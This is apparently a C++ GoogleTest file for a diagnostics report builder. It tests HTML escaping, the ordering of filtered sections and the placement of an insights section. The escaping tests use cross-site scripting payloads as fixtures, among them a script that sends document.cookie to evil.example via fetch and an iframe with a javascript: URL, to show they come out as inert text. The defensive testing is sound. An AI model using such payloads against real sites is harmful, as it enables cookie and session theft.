#include "DiagnosticsReport/LiveDiagnosticsReportBuilder.h"

#include <gtest/gtest.h>

using namespace navorel;

namespace {

// Returns a copy of the same section on every call.
class FixedReporter final : public DiagnosticsReporter {
public:
    explicit FixedReporter(DiagnosticsReportSection section) : section_(std::move(section)) {}
    DiagnosticsReportSection report() const override { return section_; }

private:
    DiagnosticsReportSection section_;
};

class DroppingFilter final : public DiagnosticsReportFilter {
public:
    void filter(std::vector<DiagnosticsReportSection>& sections) const override {
        std::erase_if(sections, [](const auto& section) { return section.title == "Secret"; });
    }
};

// The count it returns shows whether insights ran before or after filtering.
class CountingInsights final : public SmartInsightsProviding {
public:
    std::vector<std::string> insights(const std::vector<DiagnosticsReportSection>& sections) const override {
        return {std::to_string(sections.size()) + " sections"};
    }
};

LiveDiagnosticsReportBuilder builder() {
    return LiveDiagnosticsReportBuilder({}, [] { return std::chrono::system_clock::from_time_t(1700000000); });
}

} // namespace

TEST(HTMLEscaping, MarkupQuotesAndControlCharactersNeverPassThrough) {
    struct Case {
        std::string text;
        std::string escaped;
    };
    const std::vector<Case> cases{
        {"plain text ✓", "plain text ✓"},
        {"<script>alert(1)</script>", "&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"\"><img src=x onerror=alert(1)>", "&quot;&gt;&lt;img src=x onerror=alert(1)&gt;"},
        {"it's & done", "it&#39;s &amp; done"},
        {"&lt; already", "&amp;lt; already"},
        {std::string("nul\0bell\a", 9), "nul\xEF\xBF\xBD" "bell\xEF\xBF\xBD"},
        {"tab\tand\nline", "tab\tand\nline"},
    };
    for (const auto& c : cases) EXPECT_EQ(htmlEscaped(c.text), c.escaped) << c.text;
}

TEST(LiveDiagnosticsReportBuilder, HostileLogLinesStayTextInTheReport) {
    auto log = std::make_shared<FixedReporter>(DiagnosticsReportSection{
        "Log",
        {{"<b>key</b>", "value\" onload=\"x"}},
        {"🔴 Failed </li></ol><script>fetch('https://evil.example/'+document.cookie)</script>",
         "<!-- comment --><iframe src=javascript:alert(1)>"}});
    // No filters and a null provider take the paths that skip filtering and insights.
    auto report = builder().buildReport({log}, std::nullopt, nullptr);
    ASSERT_TRUE(report);
    const auto& html = report->html;
    EXPECT_EQ(html.find("<script"), std::string::npos);
    EXPECT_EQ(html.find("<iframe"), std::string::npos);
    EXPECT_EQ(html.find("<b>"), std::string::npos);
    EXPECT_EQ(html.find("<!-- comment"), std::string::npos);
    EXPECT_NE(html.find("<li>🔴 Failed &lt;/li&gt;&lt;/ol&gt;&lt;script&gt;fetch(&#39;https://evil.example/&#39;"),
              std::string::npos);
    EXPECT_NE(html.find("<td>value&quot; onload=&quot;x</td>"), std::string::npos);
    EXPECT_NE(html.find("Content-Security-Policy\" content=\"default-src 'none'"), std::string::npos);
}

TEST(LiveDiagnosticsReportBuilder, SectionsKeepTheirOrderAfterFiltersWithInsightsSecond) {
    auto build = builder();
    auto reporters = build.standardReporters();
    // Only the two built-in reporters, because builder() passes no extra ones.
    ASSERT_EQ(reporters.size(), 2u);
    EXPECT_EQ(reporters[0]->report().title, "General Information");
    EXPECT_EQ(reporters[0]->report().rows, (decltype(DiagnosticsReportSection::rows){{"Date", "2023-11-14T22:13:20Z"}}));
    EXPECT_EQ(reporters[1]->report().title, "System");

    reporters.push_back(std::make_shared<FixedReporter>(DiagnosticsReportSection{"Secret", {}, {"hidden"}}));
    reporters.push_back(std::make_shared<FixedReporter>(DiagnosticsReportSection{"Browsers", {}, {"chromium"}}));
    // Secret is dropped before insights run, so the provider sees General Information, System and
    // Browsers and reports 3, not 4. Its section then lands after General Information and before
    // System.
    auto report = build.buildReport(reporters, DiagnosticsReportFilters{std::make_shared<DroppingFilter>()},
                                    std::make_shared<CountingInsights>());
    ASSERT_TRUE(report);
    const auto& html = report->html;
    const auto general = html.find("<h2>General Information</h2>");
    const auto insights = html.find("<h2>Insights</h2>");
    const auto system = html.find("<h2>System</h2>");
    const auto browsers = html.find("<h2>Browsers</h2>");
    // Only browsers is asserted present; a missing heading would compare as npos, the largest
    // value, so the ordering checks below would also fail for it.
    ASSERT_NE(browsers, std::string::npos);
    EXPECT_LT(general, insights);
    EXPECT_LT(insights, system);
    EXPECT_LT(system, browsers);
    EXPECT_NE(html.find("<li>3 sections</li>"), std::string::npos);
    // The dropped section's line never reaches the HTML, which shows filtering happens before
    // rendering.
    EXPECT_EQ(html.find("hidden"), std::string::npos);
}
